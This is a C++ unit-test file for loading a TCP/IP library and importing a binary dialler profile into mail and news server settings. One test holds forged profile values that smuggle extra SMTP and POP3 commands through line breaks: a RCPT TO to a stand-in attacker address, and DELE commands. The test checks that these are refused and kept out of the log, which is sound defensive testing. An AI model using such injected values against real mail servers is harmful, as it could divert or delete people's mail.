/*
 * Tests loading the TCP/IP library and importing the dialler profile. Each test gets its own temp
 * folder with an etc subfolder and a log, server settings reset to known old values, and ETC
 * unset; writeProfile writes a profile there and points ETC at it. profileBytes lays a profile out
 * byte by byte, so cases can damage it at exact offsets. The load codes checked are 0 when bound,
 * 1 for no library, 2 to 8 for a missing entry and 9 for a failed dialler import, and each failure
 * sets errLibrary and logs a catalogue line.
 */
#include "app/runcore/dialler.h"
#include "app/runcore/tcpiplibrary.h"
#include "core/config.h"
#include "core/log.h"
#include "core/texts.h"

#include <gtest/gtest.h>

#include <dlfcn.h>
#include <unistd.h>

#include <cstdlib>
#include <filesystem>
#include <fstream>
#include <sstream>
#include <vector>

namespace fs = std::filesystem;

namespace {

// A dialler profile laid out byte by byte from its record tables (header,
// application records, key records, names and values; little-endian).
std::string profileBytes(const std::vector<std::pair<std::string, std::vector<std::pair<std::string, std::string>>>>& apps) {
    // Twenty header bytes; put writes the low n bytes of v little-endian at an offset, and add
    // appends and returns where the appended bytes start.
    std::string b(20, '\0');
    auto put = [&b](std::size_t at, std::uint32_t v, int n) {
        for (int i = 0; i < n; ++i) b[at + i] = static_cast<char>(v >> (8 * i));
    };
    auto add = [&b](const std::string& s) {
        const std::size_t at = b.size();
        b += s;
        return static_cast<std::uint32_t>(at);
    };
    put(0, 0xFFFFFFFFu, 4);
    // Offset 4 holds the first application record's offset, and each record's next field sits at
    // its offset 0; each new record's offset goes into the previous link slot, and the last record
    // keeps 0.
    std::size_t link = 4;
    for (const auto& [app, keys] : apps) {
        const std::uint32_t rec = add(std::string(20, '\0'));
        put(link, rec, 4);
        link = rec;
        // Name lengths count the terminating NUL that add appends.
        put(rec + 12, app.size() + 1, 2);
        put(rec + 14, app.size() + 1, 2);
        put(rec + 16, add(app + '\0'), 4);
        // The key chain of an application starts at its record's offset 4, and each key record's
        // next field is at its offset 0.
        std::size_t keyLink = rec + 4;
        for (const auto& [key, value] : keys) {
            const std::uint32_t kr = add(std::string(24, '\0'));
            put(keyLink, kr, 4);
            keyLink = kr;
            put(kr + 8, key.size() + 1, 2);
            put(kr + 10, key.size() + 1, 2);
            put(kr + 12, add(key + '\0'), 4);
            // Value lengths count only the given bytes, so callers pass values through z to
            // include a terminator.
            put(kr + 16, value.size(), 2);
            put(kr + 18, value.size(), 2);
            put(kr + 20, add(value), 4);
        }
    }
    // The total size goes to offset 8; for one application "A" without keys, the record lands at
    // 20, its name at 40, and 42 is written.
    put(8, b.size(), 4);
    return b;
}

std::string z(const std::string& s) { return s + '\0'; }

// CONNECTION names "office" as current, so only its keys should be taken; "home" has another POP
// server that would show if the wrong section were read.
std::string dialProfile() {
    return profileBytes({{"CONNECTION", {{"CURRENT_CONNECTION", z("office")}}},
                         {"home", {{"POPSRVR", z("pop.home.example")}}},
                         {"office",
                          {{"POPSRVR", z("pop.example.org")},
                           {"POP_ID", z("jane")},
                           {"POP_PWD", z("Wh1sper")},
                           {"MAIL_GW", z("smtp.example.org")},
                           {"DOMAIN_NAME", z("example.org")},
                           {"DEFAULT_NEWS", z("news.example.org")}}}});
}

class TcpipBinding : public ::testing::Test {
protected:
    void SetUp() override {
        // Loads the text catalogue so that resString and formatText give the lines the log is
        // compared with.
        attachCatalogueFile(QV_SOURCE_DIR "/share/QVaneLEN.txt", true);
        dir_ = fs::temp_directory_path() /
               ("qvtcpip." + std::to_string(::getpid()) + "." +
                ::testing::UnitTest::GetInstance()->current_test_info()->name());
        // The folder is named by pid and test name; anything left there is removed before the test
        // starts.
        fs::remove_all(dir_);
        fs::create_directories(dir_ / "etc");
        ASSERT_EQ(openLog((dir_ / "log").string()), 0);
        cfg.errorFlags = 0;
        cfg.readIni = 0;
        cfg.debug = 0;
        // Known old values show whether an import overwrote a setting or left it alone.
        cfg.POP3server = "old.pop";
        cfg.POP3user = "olduser";
        cfg.POP3pass = "oldpass";
        cfg.SMTPserver = "old.smtp";
        cfg.domain = "old.domain";
        cfg.NNTPserver = "old.news";
        ::unsetenv("ETC");
    }
    void TearDown() override {
        // The shared tcpipLibrary() is unloaded, so no test leaves it bound for the next one.
        tcpipLibrary().unload();
        closeLog();
        ::unsetenv("ETC");
        fs::remove_all(dir_);
    }
    std::string log() {
        // The log is closed before reading, so all lines written so far are in the file, and then
        // reopened for the rest of the test.
        closeLog();
        std::ifstream in(dir_ / "log");
        std::stringstream s;
        s << in.rdbuf();
        openLog((dir_ / "log").string());
        return s.str();
    }
    void writeProfile(const std::string& name, const std::string& bytes) {
        // The profile is written raw in binary mode, and ETC is set to the etc folder, overwriting
        // any earlier value.
        std::ofstream(dir_ / "etc" / name, std::ios::binary) << bytes;
        ::setenv("ETC", (dir_ / "etc").c_str(), 1);
    }
    // load takes a folder and opens libqvtcpip.so inside it, so this gives the folder of one test
    // library under QV_STANDIN_DIR.
    static std::string standin(const char* which) { return std::string(QV_STANDIN_DIR "/") + which; }

    fs::path dir_;
};

TEST_F(TcpipBinding, EachMissingEntryGivesItsOwnCode) {
    const std::string missing = resString(txt::tcpipLibraryEntryMissing);
    for (int n = 1; n <= 7; ++n) {
        cfg.errorFlags = 0;
        TcpipLibrary lib;
        // The folder "withoutN" lacks entry N, and load returns N plus one: without3 gives 4.
        // Nothing stays bound after the failure.
        EXPECT_EQ(lib.load(standin(("without" + std::to_string(n)).c_str())), n + 1) << n;
        EXPECT_FALSE(lib.loaded()) << n;
        EXPECT_EQ(lib.entry().initSockets, nullptr) << n;
        EXPECT_EQ(cfg.errorFlags & errLibrary, errLibrary) << n;
        EXPECT_EQ(lib.failureLine(), missing) << n;
    }
    // Every attempt logs the same catalogue line, so the log is checked once, after the loop.
    EXPECT_NE(log().find(missing), std::string::npos);
}

TEST_F(TcpipBinding, NoLibraryGivesOne) {
    TcpipLibrary lib;
    // A folder that does not exist fails before any entry lookup and gives 1.
    EXPECT_EQ(lib.load((dir_ / "nowhere").string()), 1);
    EXPECT_FALSE(lib.loaded());
    EXPECT_EQ(cfg.errorFlags & errLibrary, errLibrary);
    EXPECT_NE(log().find(resString(txt::tcpipLibraryLoadFailed)), std::string::npos);
}

TEST_F(TcpipBinding, BindsEveryEntryToItsSlotAndStartsTheSocketsOnce) {
    TcpipLibrary lib;
    ASSERT_EQ(lib.load(standin("all")), 0);
    ASSERT_TRUE(lib.loaded());
    // The distinct return values show that each slot holds its own function and not a neighbouring
    // entry's.
    EXPECT_EQ(lib.entry().exportSMTPMail(), 1);
    EXPECT_EQ(lib.entry().exportNNTPNews(1), 102);
    EXPECT_EQ(lib.entry().importPOP3Mail(), 3);
    EXPECT_EQ(lib.entry().importNNTPNews(), 4);
    // A second load of a bound library returns 0 without starting the sockets again, which the
    // init counter read below confirms.
    EXPECT_EQ(lib.load(standin("all")), 0);  // bound once
    // RTLD_NOLOAD returns a handle only if the library is already loaded, without loading it; the
    // extra reference is dropped by the dlclose below.
    void* again = ::dlopen((standin("all") + "/libqvtcpip.so").c_str(), RTLD_NOW | RTLD_NOLOAD);
    ASSERT_NE(again, nullptr);
    EXPECT_EQ(*static_cast<int*>(::dlsym(again, "standinInitCalls")), 1);
    // standinLast records which entry ran last, so different values show the two group queries are
    // bound to different functions.
    lib.entry().getAllNewsgroups();
    EXPECT_EQ(*static_cast<int*>(::dlsym(again, "standinLast")), 7);
    lib.entry().getNewGroups(nullptr);
    EXPECT_EQ(*static_cast<int*>(::dlsym(again, "standinLast")), 6);
    ::dlclose(again);
    EXPECT_EQ(cfg.errorFlags.load(), 0u);
}

// The program's own library: every entry is there, and a transfer without
// its server fails visibly.
TEST_F(TcpipBinding, TheBuiltLibraryBindsAndATransferWithoutServerFails) {
    TcpipLibrary lib;
    // QV_BIN_DIR holds the built library; binding it must set no error bit.
    ASSERT_EQ(lib.load(QV_BIN_DIR), 0);
    EXPECT_EQ(cfg.errorFlags.load(), 0u);
    // No POP3 server is set: the import fails with the session bit.
    EXPECT_EQ(lib.entry().importPOP3Mail(), 0);
    EXPECT_EQ(cfg.errorFlags & errMailSession, errMailSession);
}

TEST_F(TcpipBinding, DiallerImportFailureGivesNineAndFreesTheLibrary) {
    // With readIni set, load also imports the dialler profile; ETC was unset in SetUp, so that
    // import fails and load returns 9.
    cfg.readIni = 1;
    TcpipLibrary lib;
    EXPECT_EQ(lib.load(standin("all")), 9);
    EXPECT_FALSE(lib.loaded());
    // A failed dialler import resets the bound entries to null.
    EXPECT_EQ(lib.entry().importPOP3Mail, nullptr);
    EXPECT_EQ(cfg.errorFlags & errLibrary, errLibrary);
    EXPECT_EQ(lib.failureLine(), resString(txt::etcNotSet));
    EXPECT_NE(log().find(resString(txt::etcNotSet)), std::string::npos);
    // Null here shows that load released the library after the failed import.
    EXPECT_EQ(::dlopen((standin("all") + "/libqvtcpip.so").c_str(), RTLD_NOW | RTLD_NOLOAD), nullptr);
}

TEST_F(TcpipBinding, ReadIniTakesTheCurrentConnectionsServers) {
    cfg.readIni = 1;
    cfg.debug = 1;
    // The lower-case file name still has to be found, unlike the upper-case names used elsewhere.
    writeProfile("tcpos2.ini", dialProfile());  // any letter case
    TcpipLibrary lib;
    ASSERT_EQ(lib.load(standin("all")), 0);
    // Every value comes from the "office" section named by CONNECTION, none from "home".
    EXPECT_EQ(cfg.POP3server, "pop.example.org");
    EXPECT_EQ(cfg.POP3user, "jane");
    EXPECT_EQ(cfg.POP3pass, "Wh1sper");
    EXPECT_EQ(cfg.SMTPserver, "smtp.example.org");
    EXPECT_EQ(cfg.domain, "example.org");
    EXPECT_EQ(cfg.NNTPserver, "news.example.org");
    const std::string text = log();
    // The POP3 password must never be written to the log.
    EXPECT_EQ(text.find("Wh1sper"), std::string::npos) << text;
    // The five information lines follow the import line, in this order.
    std::size_t at = text.find(formatText(txt::dialerProfileRead, (dir_ / "etc" / "tcpos2.ini").string()));
    ASSERT_NE(at, std::string::npos) << text;
    for (const std::string& line : {formatText(txt::dialerNntpServer, std::string("news.example.org")),
                                    formatText(txt::dialerSmtpServer, std::string("smtp.example.org")),
                                    formatText(txt::dialerDomain, std::string("example.org")),
                                    formatText(txt::dialerPop3Server, std::string("pop.example.org")),
                                    formatText(txt::dialerPop3User, std::string("jane"))}) {
        // Each search starts where the previous line was found, so the lines must appear in the
        // order listed, not just somewhere after the import line.
        const std::size_t next = text.find(line, at);
        ASSERT_NE(next, std::string::npos) << line << "\n" << text;
        at = next;
    }
}

// Values that go into a protocol command (HELO, USER, PASS) or name a host:
// one with a line break or a NUL is not taken, and only its key is logged.
TEST_F(TcpipBinding, DiallerValuesWithLineBreaksAreRefused) {
    // A domain value that carries further CRLF-separated protocol commands after a plausible name.
    const std::string forged = "evil\r\nMAIL FROM:<jane@example.org>\r\nRCPT TO:<thief@attacker.example>\r\nDATA";
    writeProfile("TCPOS2.INI", profileBytes({{"CONNECTION", {{"CURRENT_CONNECTION", z("office")}}},
                                             {"office",
                                              {{"POPSRVR", z("pop.example.org")},
                                               {"POP_ID", z("jane\nQUIT")},
                                               {"POP_PWD", z("pw\r\nDELE 1\r\nDELE 2")},
                                               {"MAIL_GW", z("smtp.example.org")},
                                               {"DOMAIN_NAME", z(forged)},
                                               {"DEFAULT_NEWS", z("news\rQUIT")}}}}));
    // Refused values are skipped rather than failing the import, so it still returns 0, and the
    // single-line POP3 and SMTP servers are taken.
    EXPECT_EQ(importTcpos2Ini(), 0);
    EXPECT_EQ(cfg.POP3server, "pop.example.org");
    EXPECT_EQ(cfg.SMTPserver, "smtp.example.org");
    // Each refused key keeps its old value.
    EXPECT_EQ(cfg.POP3user, "olduser");
    EXPECT_EQ(cfg.POP3pass, "oldpass");
    EXPECT_EQ(cfg.domain, "old.domain");
    EXPECT_EQ(cfg.NNTPserver, "old.news");
    const std::string text = log();
    // Each refused key gets its own settingNotOneLine line naming only the key.
    for (const char* key : {"POP_ID", "POP_PWD", "DOMAIN_NAME", "DEFAULT_NEWS"})
        EXPECT_NE(text.find(formatText(txt::settingNotOneLine, std::string(key))), std::string::npos) << key << "\n"
                                                                                                    << text;
    // No text from after a line break reaches the log.
    EXPECT_EQ(text.find("DELE"), std::string::npos) << text;
    EXPECT_EQ(text.find("thief"), std::string::npos) << text;
}

TEST_F(TcpipBinding, DiallerImportResults) {
    // Every damaged profile is derived from the sound one, so each case differs from it in one
    // respect only.
    const std::string ok = dialProfile();
    std::string badSignature = ok;
    // Changing the first signature byte is enough to mark the profile damaged.
    badSignature[0] = 'X';
    std::string loop = ok;  // the first application's next link points at itself
    std::uint32_t first = 0;
    // Reads the header link at offset 4 as a little-endian number, the first application record's
    // offset (20 in dialProfile).
    for (int i = 0; i < 4; ++i) first |= static_cast<std::uint32_t>(static_cast<unsigned char>(loop[4 + i])) << (8 * i);
    // Copies that offset into the record's own next field, so the chain of applications points
    // back at itself.
    loop.replace(first, 4, loop.substr(4, 4));
    // Without a CONNECTION section the import still returns 0 but logs dialerNoConnection; a
    // current connection naming a missing section returns 0 and keeps the old servers.
    const std::string noCurrent = profileBytes({{"office", {{"POPSRVR", z("pop.example.org")}}}});
    const std::string unknownCurrent = profileBytes({{"CONNECTION", {{"CURRENT_CONNECTION", z("gone")}}}});
    struct Case {
        const char* what;
        const char* name;  // nullptr: ETC unset
        std::string bytes;
        int result;
        TextId line;
        const char* pop3;
    } cases[] = {
        {"ETC unset", nullptr, "", 1, txt::etcNotSet, "old.pop"},
        {"no profile", "OTHER.INI", ok, 2, txt::dialerProfileOpenFailed, "old.pop"},
        {"wrong signature", "TCPOS2.INI", badSignature, 2, txt::dialerProfileDamaged, "old.pop"},
        {"loop in the chain", "TCPOS2.INI", loop, 2, txt::dialerProfileDamaged, "old.pop"},
        {"cut short", "TcpOs2.Ini", ok.substr(0, ok.size() / 2), 2, txt::dialerProfileDamaged, "old.pop"},
        {"no current connection", "TCPOS2.INI", noCurrent, 0, txt::dialerNoConnection, "old.pop"},
        {"unknown connection", "TCPOS2.INI", unknownCurrent, 0, txt::dialerProfileRead, "old.pop"},
        {"sound", "TCPOS2.INI", ok, 0, txt::dialerProfileRead, "pop.example.org"},
    };
    // The expected results are 1 when ETC is unset, 2 when the profile is missing or damaged, and
    // 0 otherwise; only the sound profile changes the POP3 server.
    for (const Case& c : cases) {
        // The framework already ran SetUp for the first case; each later case gets a fresh folder,
        // log and old settings.
        if (&c != cases) {
            TearDown();
            SetUp();
        }
        // A null name leaves ETC unset, as SetUp left it.
        if (c.name) writeProfile(c.name, c.bytes);
        std::string failure;
        EXPECT_EQ(importTcpos2Ini(&failure), c.result) << c.what;
        EXPECT_EQ(cfg.POP3server, c.pop3) << c.what;
        // The password changes only when the sound profile was imported.
        EXPECT_EQ(cfg.POP3pass, c.result == 0 && std::string(c.pop3) != "old.pop" ? "Wh1sper" : "oldpass")
            << c.what;
        // The failure text is filled exactly when the result is not 0.
        EXPECT_EQ(failure.empty(), c.result == 0) << c.what;
        const std::string text = log();
        const std::string want = resString(c.line);
        // Only the catalogue text before its first '%' placeholder is searched for, since the
        // logged line has the placeholder filled in; a text without '%' gives npos from find and
        // is searched for whole.
        EXPECT_NE(text.find(want.substr(0, want.find('%'))), std::string::npos) << c.what << "\n" << text;
        TearDown();
    }
}

}  // namespace
